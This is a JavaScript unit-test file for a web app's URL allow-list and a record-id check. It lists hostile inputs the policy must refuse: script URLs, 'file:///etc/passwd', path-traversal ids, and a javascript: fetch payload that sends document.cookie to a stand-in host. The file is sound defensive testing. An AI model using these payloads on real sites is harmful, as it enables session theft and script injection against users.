import { isRecordId } from './record-id';
import { describeForLog, isAllowedUrl, safeUrl } from './url-policy';

describe('URL policy', () => {
  it.each([
    'https://www.comune.example.it/notizia?id=1',
    'http://127.0.0.1:3100/pagina',
    '  https://example.org  ',
    'mailto:urp@example.it',
    'tel:+390351234567',
    'whatsapp://send?phone=39333',
    'https://wa.me/39333',
  ])('allows %s', (url) => {
    expect(isAllowedUrl(url)).toBe(true);
    expect(safeUrl(url)).toBe(url.trim());
  });

  it.each([
    'javascript:alert(1)',
    'JavaScript:alert(1)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html;base64,PHNjcmlwdD4=',
    'vbscript:msgbox(1)',
    'file:///etc/passwd',
    'intent://scan/#Intent;scheme=zxing;end',
    'blob:https://example.org/1',
    'ftp://example.org/a',
    '//example.org/a',
    '/relative/path',
    'http://',
    'not a url',
    '',
    null,
    undefined,
  ])('refuses %s', (url) => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    expect(isAllowedUrl(url)).toBe(false);
    expect(safeUrl(url)).toBe('');
    warn.mockRestore();
  });

  it('logs a refused address without its query, fragment or credentials', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    safeUrl('ftp://utente:segreto@example.org/cartella/file.txt?token=abc#x');
    safeUrl('javascript:fetch("https://x/?c="+document.cookie)');
    const lines = warn.mock.calls.map((call) => String(call[0]));
    expect(lines).toEqual(['Indirizzo rifiutato: ftp://example.org/cartella/file.txt', 'Indirizzo rifiutato: javascript:']);
    warn.mockRestore();
    expect(describeForLog('%%%')).toBe('(indirizzo non valido)');
  });
});

describe('isRecordId', () => {
  it.each([
    ['123', true],
    [123, true],
    [0, true],
    ['', false],
    ['12a', false],
    ['../admin', false],
    ['12/../../x', false],
    [' 12', false],
    [-1, false],
    [1.5, false],
    [Number.NaN, false],
    [null, false],
    [undefined, false],
    [{ id: 1 }, false],
  ])('%j is an id: %s', (value, expected) => {
    expect(isRecordId(value)).toBe(expected);
  });
});
